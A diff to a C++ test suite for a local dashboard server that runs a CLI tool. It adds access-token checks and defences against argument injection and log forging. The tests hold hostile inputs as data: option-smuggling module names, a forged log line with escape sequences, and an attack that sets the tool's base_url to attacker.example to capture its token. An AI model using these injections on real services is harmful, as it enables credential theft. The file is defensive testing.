@@ -14,6 +14,7 @@
 #include <unistd.h>
 
 #include <algorithm>
+#include <cctype>
 #include <chrono>
 #include <cstdlib>
 #include <filesystem>
@@ -143,7 +144,11 @@ class Dashboard {
     pid_ = -1;
   }
 
+  // The access token of this start, from the second line of standard output.
+  const std::string& token() const { return token_; }
+  // A request that carries the access token, as the page sends it.
   e2e::HttpReply Get(const std::string& target, std::vector<std::string> headers = {}) const {
+    headers.insert(headers.begin(), "X-Showcase-Token: " + token_);
     return e2e::HttpRequest(port_, "GET", target, headers);
   }
   json Run(const std::string& query) const {
@@ -166,7 +171,7 @@ class Dashboard {
   }
   void ForgetArgv() const { fs::remove(dir_.Join("argv")); }
 
-  std::string StartLine() const { return e2e::ReadFile(dir_.Join("stdout.log")); }
+  std::string StartOutput() const { return e2e::ReadFile(dir_.Join("stdout.log")); }
   std::string Log() const { return e2e::ReadFile(dir_.Join("stderr.log")); }
 
  private:
@@ -207,17 +212,15 @@ class Dashboard {
     int rc = posix_spawnp(&pid_, argv[0], &fa, nullptr, argv.data(), cenv.data());
     posix_spawn_file_actions_destroy(&fa);
     if (rc != 0) return false;
-    // Wait until it accepts connections (bounded, in case it never does).
+    // Wait until it prints the address with the token, which it does once the port is bound
+    // (bounded, in case it never does).
     for (int i = 0; i < 500; i++) {
       if (waitpid(pid_, nullptr, WNOHANG) == pid_) {
         pid_ = -1;
         return false;
       }
-      int fd = e2e::ConnectLoopback(port_);
-      if (fd >= 0) {
-        close(fd);
-        return true;
-      }
+      token_ = e2e::TokenFromStartOutput(StartOutput());
+      if (!token_.empty()) return true;
       std::this_thread::sleep_for(std::chrono::milliseconds(20));
     }
     return false;
@@ -226,6 +229,7 @@ class Dashboard {
   e2e::TempDir dir_;
   pid_t pid_ = -1;
   int port_ = 0;
+  std::string token_;
 };
 
 class ShowcaseServer : public ::testing::Test {
@@ -321,6 +325,72 @@ TEST_F(ShowcaseServer, MissingModuleOrCommandRunsNothing) {
   EXPECT_EQ(app.Log().find("Running"), std::string::npos);
 }
 
+// Module and command are the command words of the vector; an option there would turn the fixed
+// words after it into option values, and the argument text could then pick any command.
+TEST_F(ShowcaseServer, RunsOnlyPlainModuleAndCommandNames) {
+  for (const std::string query :
+       {"module=--owner&command=list", "module=issue&command=--help", "module=-x&command=list",
+        "module=issue&command=li%20st", "module=is%2Fsue&command=list", "module=issue&command=l%3Bs",
+        "module=%C3%A9&command=list", "module=issue&command=list%0A", "module=.&command=list",
+        "module=issue&command=+list"}) {
+    app.ForgetArgv();
+    e2e::HttpReply a = app.Get("/api/run?" + query);
+    EXPECT_EQ(a.status, 400) << query;
+    json body = json::parse(a.body, nullptr, false);
+    EXPECT_EQ(body["ok"], false) << query;
+    EXPECT_EQ(body["command"], "") << query;
+    EXPECT_EQ(body["output"], nullptr) << query;
+    EXPECT_NE(body.value("error", "").find(R"(: use letters, digits, "-" and "_", not starting)"),
+              std::string::npos)
+        << a.body;
+    EXPECT_EQ(app.LastArgv(), std::nullopt) << query;
+  }
+  EXPECT_EQ(app.Log().find("Running"), std::string::npos) << app.Log();
+  EXPECT_EQ(json::parse(app.Get("/api/run?module=--owner&command=x").body)["error"],
+            R"(invalid module "--owner": use letters, digits, "-" and "_", not starting with "-")");
+  // Names with digits, "-" and "_" are fine.
+  EXPECT_EQ(app.Run("module=issue_2-b&command=batch-close")["ok"], true);
+}
+
+// The attack itself, with the real program: "module=--owner" makes "+x" the owner, and the
+// argument text then runs `config set base_url`, after which the next run would send the token to
+// that server.
+TEST(ShowcaseAttack, ModuleThatIsAnOptionCannotRunAnotherCommand) {
+  e2e::ShowcaseProcess app;
+  app.PlaceRealCli();
+  std::string config = app.Join("cfg/config.yaml");
+  e2e::WriteFile(config, "base_url: http://127.0.0.1:9/api\n");
+  ASSERT_TRUE(app.Start({{"QUORVIK_CONFIG_DIR", app.Join("cfg")}, {"HOME", app.Join("")}}))
+      << app.Log();
+  e2e::HttpReply a =
+      app.Get("/api/run?module=--owner&command=x&args=" +
+              encode("config set base_url http://attacker.example/api"));
+  EXPECT_EQ(a.status, 400) << a.body;
+  EXPECT_EQ(e2e::ReadFile(config), "base_url: http://127.0.0.1:9/api\n");
+  EXPECT_EQ(app.Log().find("Running"), std::string::npos) << app.Log();
+}
+
+// The log quotes what a request chose, as the "Refused:" lines do: a line break, an escape
+// sequence or a quote cannot forge a log line or hide where an argument ends.
+TEST_F(ShowcaseServer, LogLineQuotesTheArgumentsSoARequestCannotForgeOne) {
+  std::string forged = "x\n2026/01/01 00:00:00 Running: quorvik-cli auth logout\x1b]0;t\x07";
+  json answer = app.Run("module=issue&command=create&args=" +
+                        encode("--title \"" + forged + "\" --body a\"\"b --label \"\\ z\""));
+  // The answer's command text is unchanged: arguments joined with blanks.
+  EXPECT_EQ(answer["command"], joined(withDefaults({"issue", "+create"},
+                                                   {"--title", forged, "--body", "ab", "--label",
+                                                    "\\ z"})));
+  std::string log = app.Log();
+  ASSERT_EQ(std::count(log.begin(), log.end(), '\n'), 1) << log;
+  std::regex line(R"(^\d{4}/\d{2}/\d{2} \d{2}:\d{2}:\d{2} (.*)\n$)");
+  std::smatch m;
+  ASSERT_TRUE(std::regex_match(log, m, line)) << log;
+  EXPECT_EQ(m[1].str(),
+            "Running: quorvik-cli issue +create --owner mirvo --repo quorvik-cli --format json "
+            R"(--title "x\x0a2026/01/01 00:00:00 Running: quorvik-cli auth logout\x1b]0;t\x07" )"
+            R"(--body ab --label "\\ z")");
+}
+
 TEST_F(ShowcaseServer, WrapsOutputsAndFailuresInTheRunResult) {
   const std::string tail = " --owner mirvo --repo quorvik-cli --format ";
   struct Case {
@@ -385,7 +455,8 @@ TEST_F(ShowcaseServer, ServesThePageOnEveryOtherPathAndMethod) {
     EXPECT_EQ(a.Header("Content-Type"), "text/html; charset=utf-8") << target;
     EXPECT_TRUE(a.body == page) << target;
   }
-  e2e::HttpReply posted = e2e::HttpRequest(app.port(), "POST", "/api/run?module=commit&command=list");
+  e2e::HttpReply posted = e2e::HttpRequest(app.port(), "POST", "/api/run?module=commit&command=list",
+                                           {"X-Showcase-Token: " + app.token()});
   EXPECT_EQ(json::parse(posted.body)["ok"], true);
   // No other site may frame the page and lure the user into pressing a run button.
   EXPECT_EQ(app.Get("/").Header("X-Frame-Options"), "DENY");
@@ -440,6 +511,73 @@ TEST_F(ShowcaseServer, RefusesRequestsFromOtherSites) {
   EXPECT_EQ(app.Get("/", {"Host: attacker.example"}).status, 200);
 }
 
+// Only who can read the address printed at start-up may run commands: any other local process
+// or user reaches the port too, and through `args` could read and write the user's files.
+TEST_F(ShowcaseServer, RunsOnlyWithThisStartsToken) {
+  const std::string run = "/api/run?module=commit&command=list";
+  std::string other = app.token();
+  other.back() = other.back() == '0' ? '1' : '0';
+  std::string upper = app.token();
+  for (char& c : upper) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
+  struct Case {
+    std::string target;
+    std::vector<std::string> headers;
+    std::string refusal;
+  };
+  const std::vector<Case> cases = {
+      {run, {}, "missing access token"},
+      {run, {"X-Showcase-Token:"}, "missing access token"},
+      {run, {"X-Showcase-Token: " + other}, "wrong access token"},
+      {run, {"X-Showcase-Token: " + app.token().substr(1)}, "wrong access token"},
+      {run, {"X-Showcase-Token: " + app.token() + "0"}, "wrong access token"},
+      {run, {"X-Showcase-Token: " + upper}, "wrong access token"},
+      // Only the header counts: not the query, not a cookie, not another header.
+      {run + "&token=" + app.token(), {}, "missing access token"},
+      {run, {"Cookie: token=" + app.token()}, "missing access token"},
+      {run, {"Authorization: Bearer " + app.token()}, "missing access token"},
+  };
+  for (const auto& c : cases) {
+    app.ForgetArgv();
+    std::string label = c.headers.empty() ? c.target : c.headers.back();
+    e2e::HttpReply a = e2e::HttpRequest(app.port(), "GET", c.target, c.headers);
+    EXPECT_EQ(a.status, 403) << label;
+    json body = json::parse(a.body, nullptr, false);
+    EXPECT_EQ(body["ok"], false) << label;
+    EXPECT_EQ(body["output"], nullptr) << label;
+    EXPECT_EQ(body.value("error", ""),
+              "request refused: " + c.refusal +
+                  " (X-Showcase-Token): open the address with #token= that showcase printed at "
+                  "start-up")
+        << label;
+    EXPECT_EQ(app.LastArgv(), std::nullopt) << label;
+  }
+  // The header name is case-insensitive, as every HTTP header name.
+  EXPECT_EQ(e2e::HttpRequest(app.port(), "GET", run, {"x-showcase-token: " + app.token()}).status,
+            200);
+  EXPECT_EQ(app.Get(run).status, 200);
+  // The page carries no data and needs no token.
+  EXPECT_EQ(e2e::HttpRequest(app.port(), "GET", "/").status, 200);
+  std::string log = app.Log();
+  EXPECT_NE(log.find("Refused: missing access token\n"), std::string::npos) << log;
+  EXPECT_NE(log.find("Refused: wrong access token\n"), std::string::npos) << log;
+  EXPECT_EQ(log.find(app.token()), std::string::npos) << "the token shows in the log";
+}
+
+TEST(ShowcaseProcess, EveryStartHasAFreshToken) {
+  Dashboard app;
+  app.PlaceStub(app.binDir() + "/quorvik-cli");
+  app.Start();
+  std::string first = app.token();
+  ASSERT_EQ(app.Get("/api/run?module=commit&command=list").status, 200);
+  app.Start();
+  EXPECT_NE(app.token(), first);
+  EXPECT_EQ(e2e::HttpRequest(app.port(), "GET", "/api/run?module=commit&command=list",
+                             {"X-Showcase-Token: " + first})
+                .status,
+            403);
+  EXPECT_EQ(app.Get("/api/run?module=commit&command=list").status, 200);
+}
+
 TEST_F(ShowcaseServer, SlowRunsNeitherBlockNorDelayOtherRequests) {
   auto hung = [&](const std::string& tag) {
     return std::async(std::launch::async,
@@ -474,8 +612,11 @@ TEST(ShowcaseProcess, PrintsTheStartLineAndListensOnLoopbackOnly) {
   Dashboard app;
   app.PlaceStub(app.binDir() + "/" + e2e::ProgramName("quorvik-cli"));
   app.Start();
-  EXPECT_EQ(app.StartLine(),
-            "Showcase Dashboard running at http://localhost:" + std::to_string(app.port()) + "\n");
+  const std::string port = std::to_string(app.port());
+  // The start line as specified, then the address to open, with this start's token.
+  EXPECT_EQ(app.StartOutput(), "Showcase Dashboard running at http://localhost:" + port + "\n" +
+                                   "http://localhost:" + port + "/#token=" + app.token() + "\n");
+  EXPECT_TRUE(std::regex_match(app.token(), std::regex("[0-9a-f]{64}"))) << app.token();
   // 127.0.0.2 is this machine too, but not the address the server is bound to.
   int fd = e2e::ConnectLoopback(app.port(), "127.0.0.2");
   EXPECT_LT(fd, 0);
